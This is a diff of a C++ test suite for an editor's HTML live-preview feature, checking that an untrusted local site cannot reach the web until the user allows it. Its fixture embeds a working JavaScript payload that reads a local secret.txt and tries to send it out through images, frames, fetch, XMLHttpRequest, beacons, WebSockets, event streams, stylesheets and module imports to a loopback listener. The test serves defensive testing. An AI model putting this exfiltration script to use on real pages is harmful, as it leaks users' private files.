     QStringList requests;
+    /// Every connection made, with a request or without (a preconnection).
+    int connections = 0;
 
 private:
     QTcpServer m_server;
@@ -1101,6 +1522,8 @@ $q = '?' . urlencode(trim(file_get_contents(__DIR__ . '/secret.txt'))); ?>
         SCOPED_TRACE(c.name);
         listener.requests.clear();
         makeFile(QStringLiteral("home") + c.page, "<p>saved</p>");
+        // What a site the user allowed to load files from the web still holds to.
+        allowRemoteFiles(home + c.page);
         FakePreviewDocument document(home + c.page, c.text);
         manager = std::make_unique<KELHTMLPreviewManager>(&document, editor, editor.data());
         QList<std::pair<QUrl, bool>> decided;
@@ -1210,6 +1633,7 @@ fetch('secret.txt').then(r => r.text()).then(text => {
                              .arg(named[QStringLiteral("comment")].join(QLatin1Char(' ')), links.join(QString()),
                                  titles.join(QString()), written, byScript);
     makeFile(QStringLiteral("home/site/page.html"), "<p>saved</p>");
+    allowRemoteFiles(home + QStringLiteral("/site/page.html"));
     FakePreviewDocument document(home + QStringLiteral("/site/page.html"), text);
     manager = std::make_unique<KELHTMLPreviewManager>(&document, editor, editor.data());
     QList<std::pair<QUrl, bool>> decided;
@@ -1249,6 +1673,159 @@ fetch('secret.txt').then(r => r.text()).then(text => {
     for (const QString& request : std::as_const(listener.requests)) {
         const QString way = request.section(QLatin1Char('/'), 1, 1);
         EXPECT_TRUE(way == QLatin1String("written") || way == QLatin1String("rule")) << request.toStdString();
+    }
+    manager.reset();
+}
+
+// A site the user has not allowed reaches nothing of the web: its page reads a
+// file of the site and asks for it through every way a page has (written
+// images, style sheets, frames, preconnections and prefetches, and a script's
+// images, frames, fetch(), XMLHttpRequest, beacons, web sockets, event streams,
+// modules and style sheets). The listener receives no connection at all, and a
+// bar over the preview asks, naming how many files from which hosts. Allowed
+// there (the positive control), the written addresses come; the answer holds
+// for the site's other pages, not for another site; "Not Now" stops the asking
+// without loading; a site taken off the list and the switch "Download Internet
+// Files in Live Preview" turned off load nothing again.
+TEST_F(HostileSiteTest, AnUntrustedSiteReachesNothingOfTheWebUntilAllowed)
+{
+    LoopbackListener listener;
+    ASSERT_TRUE(listener.isListening());
+    const QString base = listener.base();
+    makeFile(QStringLiteral("home/site/secret.txt"), "KELP");
+    makeFile(QStringLiteral("home/elsewhere/index.html"), "<p>index</p>");
+    const QString written = QStringLiteral(
+        "<link rel=\"preconnect\" href=\"%1\"><link rel=\"dns-prefetch\" href=\"%1\">"
+        "<link rel=\"prefetch\" href=\"%1written-prefetch\"><link rel=\"stylesheet\" href=\"%1written.css\">"
+        "<img src=\"%1written.png\"><iframe src=\"%1written-frame\"></iframe>"
+        "<template><img src=\"%1template.png\"></template>")
+                                .arg(base);
+    const QString byScript = QStringLiteral(R"(<script>
+const base = '%1';
+fetch('secret.txt').then(r => r.text()).then(text => {
+  const q = encodeURIComponent(text.trim());
+  [...text.trim()].forEach((c, place) => { const i = new Image(); i.src = base + 'char/' + place + '/' + c; document.body.appendChild(i); });
+  const f = document.createElement('iframe'); f.src = base + 'frame?' + q; document.body.appendChild(f);
+  fetch(base + 'fetch?' + q, { mode: 'no-cors' }).catch(() => {});
+  const x = new XMLHttpRequest(); try { x.open('GET', base + 'xhr?' + q); x.send(); } catch (e) {}
+  try { navigator.sendBeacon(base + 'beacon?' + q, q); } catch (e) {}
+  try { new WebSocket(base.replace('http', 'ws') + 'socket?' + q); } catch (e) {}
+  try { new EventSource(base + 'events?' + q); } catch (e) {}
+  const l = document.createElement('link'); l.rel = 'stylesheet'; l.href = base + 'style?' + q; document.head.appendChild(l);
+  const p = document.createElement('link'); p.rel = 'preconnect'; p.href = base + 'preconnect?' + q; document.head.appendChild(p);
+  import(base + 'module?' + q).catch(() => {});
+  window.done = true;
+});
+</script>)")
+                                 .arg(base);
+    QList<std::pair<QUrl, bool>> decided;
+    auto show = [&](FakePreviewDocument& document) {
+        decided.clear();
+        manager = std::make_unique<KELHTMLPreviewManager>(&document, editor, editor.data());
+        QObject::connect(manager->interceptor(), &KELLivePreviewRequestInterceptor::requestDecided, manager.get(),
+            [&](const QUrl& url, bool refused) { decided.append({ url, refused }); });
+        manager->showLivePreview();
+        manager->setShouldRefresh(true);
+        manager->refresh(manager.get());
+    };
+    auto refused = [&](const QString& path) {
+        return std::any_of(decided.cbegin(), decided.cend(),
+            [&](const auto& d) { return d.first.path() == path && d.second; });
+    };
+    auto received = [&](const QStringList& paths) {
+        return std::all_of(paths.cbegin(), paths.cend(), [&](const QString& p) { return listener.requests.contains(p); });
+    };
+    const QStringList writtenPaths { QStringLiteral("/written.css"), QStringLiteral("/written.png"),
+        QStringLiteral("/written-frame") };
+    const QStringList madePaths { QStringLiteral("/char/0/K"), QStringLiteral("/char/3/P"), QStringLiteral("/frame"),
+        QStringLiteral("/fetch"), QStringLiteral("/xhr"), QStringLiteral("/style") };
+
+    const QString page = home + QStringLiteral("/site/page.html");
+    makeFile(QStringLiteral("home/site/page.html"), "<p>saved</p>");
+    FakePreviewDocument document(page, QStringLiteral("<html><head></head><body>") + written + byScript
+            + QStringLiteral("</body></html>"));
+    show(document);
+    QWebEnginePage& shown = *manager->webView()->page();
+    EXPECT_TRUE(waitUntil([&] {
+        return evaluate(shown, QStringLiteral("window.done === true")).toBool()
+            && std::all_of(writtenPaths.cbegin(), writtenPaths.cend(), refused)
+            && std::all_of(madePaths.cbegin(), madePaths.cend(), refused);
+    }));
+    EXPECT_EQ(listener.connections, 0) << listener.requests.join(QLatin1Char(' ')).toStdString();
+    EXPECT_TRUE(listener.requests.isEmpty()) << listener.requests.join(QLatin1Char(' ')).toStdString();
+    ASSERT_TRUE(manager->remoteFilesBar()->isVisibleTo(manager->livePreviewView()));
+    const QString asked = manager->remoteFilesLabel()->text();
+    const qsizetype files = manager->heldRemoteFiles().size();
+    EXPECT_GE(files, writtenPaths.size() + madePaths.size());
+    EXPECT_TRUE(asked.contains(QStringLiteral("asks for %1 files from the web (127.0.0.1)").arg(files)))
+        << asked.toStdString();
+    EXPECT_EQ(manager->loadRemoteFilesButton()->text(), QStringLiteral("Load Remote Files for This Site"));
+    EXPECT_EQ(manager->notNowButton()->text(), QStringLiteral("Not Now"));
+
+    // Allowed: what the author wrote comes; what the script made of the file does not.
+    manager->loadRemoteFilesButton()->click();
+    const QString site = KELPreviewSite::siteName(KELPreviewSite::siteFoldersForPage(page), page);
+    EXPECT_EQ(KELRemoteFilesSites::allowedSites(), QStringList { site });
+    EXPECT_TRUE(waitUntil([&] { return received(writtenPaths); }))
+        << "received: " << listener.requests.join(QLatin1Char(' ')).toStdString();
+    EXPECT_FALSE(manager->remoteFilesBar()->isVisibleTo(manager->livePreviewView()));
+    EXPECT_TRUE(waitUntil([&] { return std::all_of(madePaths.cbegin(), madePaths.cend(), refused); }));
+    for (const QString& request : std::as_const(listener.requests))
+        EXPECT_FALSE(request.contains(QLatin1String("KELP"))) << request.toStdString();
+
+    // Another page of the site loads as allowed, without asking.
+    FakePreviewDocument second(home + QStringLiteral("/site/second.html"),
+        QStringLiteral("<img src=\"%1second.png\">").arg(base));
+    show(second);
+    EXPECT_TRUE(waitUntil([&] { return received({ QStringLiteral("/second.png") }); }));
+    EXPECT_FALSE(manager->remoteFilesBar()->isVisibleTo(manager->livePreviewView()));
+
+    // Another site asks for itself; "Not Now" stops the asking, and nothing comes.
+    struct Step
+    {
+        const char* name;
+        QString page;
+        /// Done with the last preview still shown (its bar answered), else once it is gone.
+        bool answersTheBar;
+        std::function<void()> before;
+        bool asks;
+    };
+    const Step steps[] = {
+        { "another site", home + QStringLiteral("/elsewhere/page.html"), false, [] {}, true },
+        { "that site after Not Now", home + QStringLiteral("/elsewhere/page.html"), true,
+            [&] { manager->notNowButton()->click(); }, false },
+        { "the site taken off the list", home + QStringLiteral("/site/third.html"), false, [&] { KELRemoteFilesSites::setAllowed(site, false); }, true },
+        { "downloads off, the site allowed", home + QStringLiteral("/site/third.html"), false,
+            [&] {
+                KELRemoteFilesSites::setAllowed(site, true);
+                kit::UserDefaults::standard().setValue(KELDownloadInternetFilesInLivePreviewKey, false);
+                kit::NotificationCenter::defaultCenter().post(QStringLiteral("KELLivePreviewDownloadFilesChanged"));
+            },
+            false },
+    };
+    int round = 0;
+    for (const Step& step : steps) {
+        SCOPED_TRACE(step.name);
+        if (step.answersTheBar)
+            step.before();
+        manager.reset();
+        if (!step.answersTheBar)
+            step.before();
+        const int connectionsBefore = listener.connections;
+        // An address of its own each time: a picture once loaded comes from the engine's cache.
+        const QString picture = QStringLiteral("/other-%1.png").arg(++round);
+        FakePreviewDocument other(step.page, QStringLiteral("<img src=\"%1%2\">").arg(base, picture.mid(1)));
+        show(other);
+        EXPECT_TRUE(waitUntil([&] { return refused(picture); }, 20000)) << [&] {
+            QStringList seen;
+            for (const auto& d : decided)
+                seen << d.first.toString() + (d.second ? QStringLiteral(" refused") : QStringLiteral(" passed"));
+            return seen.join(QLatin1Char(' ')).toStdString() + " shown: "
+                + evaluate(*manager->webView()->page(), QStringLiteral("document.documentElement.outerHTML")).toString().toStdString();
+        }();
+        EXPECT_EQ(manager->remoteFilesBar()->isVisibleTo(manager->livePreviewView()), step.asks);
+        EXPECT_EQ(listener.connections, connectionsBefore);
+        EXPECT_FALSE(listener.requests.contains(picture));
     }
     manager.reset();
 }
